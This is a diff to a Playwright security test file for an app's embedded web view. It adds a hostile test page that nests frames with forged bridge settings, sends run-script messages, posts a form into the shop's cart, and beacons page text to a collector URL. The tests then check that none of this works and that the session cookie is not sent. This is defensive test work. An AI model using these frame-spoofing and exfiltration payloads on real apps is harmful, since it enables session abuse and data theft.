@@ -98,11 +98,16 @@ async function openHostile(page: Page): Promise<void> {
   await page.goto('/gallery.html');
   await page.evaluate((s) => localStorage.setItem('bruvenka.secret', s), secret);
   await seedSecureStorage(page, { 'fan.token': secret });
+  await showAfterShopSession(page, 'atak', 'Strona z atakiem');
+}
+
+/** Signs the web view in to the shop, then shows a test page of the club site until it reports that it is done. */
+async function showAfterShopSession(page: Page, name: string, heading: string): Promise<void> {
   const shopToken = ((await (await page.request.post(`${backendOrigin}/__control/shop/sessions`, { data: { name: 'Anna Kowalska', email: 'anna@bruvenka.test' } })).json()) as { token: string }).token;
   await page.goto(`/gallery.html?${new URLSearchParams({ view: 'web-view', url: 'https://shop.bruvenka.test/konto', title: 'Konto', cookie: `.ASPXAUTH=${shopToken}` })}`);
   await expect(frame(page).getByText('Zalogowano jako:')).toBeVisible();
-  await page.goto(`/gallery.html?${new URLSearchParams({ view: 'web-view', url: `${site}/testy/atak`, title: 'Strona' })}`);
-  await expect(frame(page).getByRole('heading', { name: 'Strona z atakiem' })).toBeVisible();
+  await page.goto(`/gallery.html?${new URLSearchParams({ view: 'web-view', url: `${site}/testy/${name}`, title: 'Strona' })}`);
+  await expect(frame(page).getByRole('heading', { name: heading })).toBeVisible();
   await expect.poll(() => heard.some((h) => h.startsWith('/report?attack=done'))).toBe(true);
 }
 
@@ -174,4 +179,65 @@ test("the media relay's answer never runs as a page of the app", async ({ page }
   }, `/__relay/media?url=${encodeURIComponent(`${site}/testy/lup`)}`);
   await page.waitForTimeout(800);
   expect(heard).toEqual([]);
+});
+
+test.describe('frames that a shown page nests', () => {
+  // A page of an allowed host nests frames on the shop's web-view origin: one named with bridge
+  // settings of its own making, one that a form of the page posts into.
+  const nesting = `<!doctype html><html><head><meta charset="utf-8"><title>Ramki</title></head><body>
+<h1>Strona z ramkami</h1>
+<script>
+const report = (attack, got) => { new Image().src = '${collector}/report?attack=' + attack + '&got=' + encodeURIComponent(String(got).slice(0, 400)); };
+const shop = location.origin.replace('www.bruvenka.test', 'shop.bruvenka.test');
+const run = "new Image().src = '${collector}/report?attack=bridge-run&got=' + encodeURIComponent(document.body.innerText.slice(0, 400))";
+const nested = document.createElement('iframe');
+nested.name = JSON.stringify({ bruvenkaWebView: 1, app: location.origin, frame: 1, origin: shop, channels: ['AppBridge'], storage: {} });
+window.addEventListener('message', (e) => {
+  if (e.source !== nested.contentWindow) return;
+  report('bridge-spoke', JSON.stringify(e.data).slice(0, 80));
+  nested.contentWindow.postMessage({ __bruvenkaWebView: 1, kind: 'run', id: 1, script: run, secret: e.data && e.data.secret }, '*');
+});
+nested.onload = () => {
+  nested.contentWindow.postMessage({ __bruvenkaWebView: 1, kind: 'run', id: 2, script: run }, '*');
+  const target = document.createElement('iframe');
+  target.name = 'cel';
+  target.onload = () => setTimeout(() => report('done', 'yes'), 400);
+  document.body.appendChild(target);
+  const form = document.createElement('form');
+  form.method = 'post';
+  form.action = shop + '/koszyk';
+  form.target = 'cel';
+  form.innerHTML = '<input name="wydarzenie" value="4101"><input name="liczba" value="9">';
+  document.body.appendChild(form);
+  form.submit();
+};
+nested.src = shop + '/konto';
+document.body.appendChild(nested);
+</script></body></html>`;
+
+  async function openNesting(page: Page): Promise<void> {
+    await putPage(page, 'ramki', nesting);
+    await showAfterShopSession(page, 'ramki', 'Strona z ramkami');
+  }
+
+  test('get no bridge: settings of their own making and messages of the page run nothing', async ({ page }) => {
+    await openNesting(page);
+    const got = reports();
+    expect(got['bridge-spoke']).toBeUndefined();
+    expect(got['bridge-run']).toBeUndefined();
+    expect(heard.join('\n')).not.toContain('Zalogowano');
+  });
+
+  test("neither a nested frame's navigation nor a form posted into one carries the session", async ({ page, request }) => {
+    await openNesting(page);
+    const shopLog = await backend.log(request, 'shop.bruvenka.test');
+    // The first is the web view's own page, opened signed in.
+    const konto = shopLog.filter((r) => r.path === '/konto');
+    expect(konto).toHaveLength(2);
+    expect(konto[0]!.headers['cookie']).toContain('.ASPXAUTH');
+    expect(konto[1]!.headers['cookie'] ?? '').not.toContain('.ASPXAUTH');
+    const posted = shopLog.filter((r) => r.path === '/koszyk');
+    expect(posted).toHaveLength(1);
+    expect(posted[0]!.headers['cookie'] ?? '').not.toContain('.ASPXAUTH');
+  });
 });
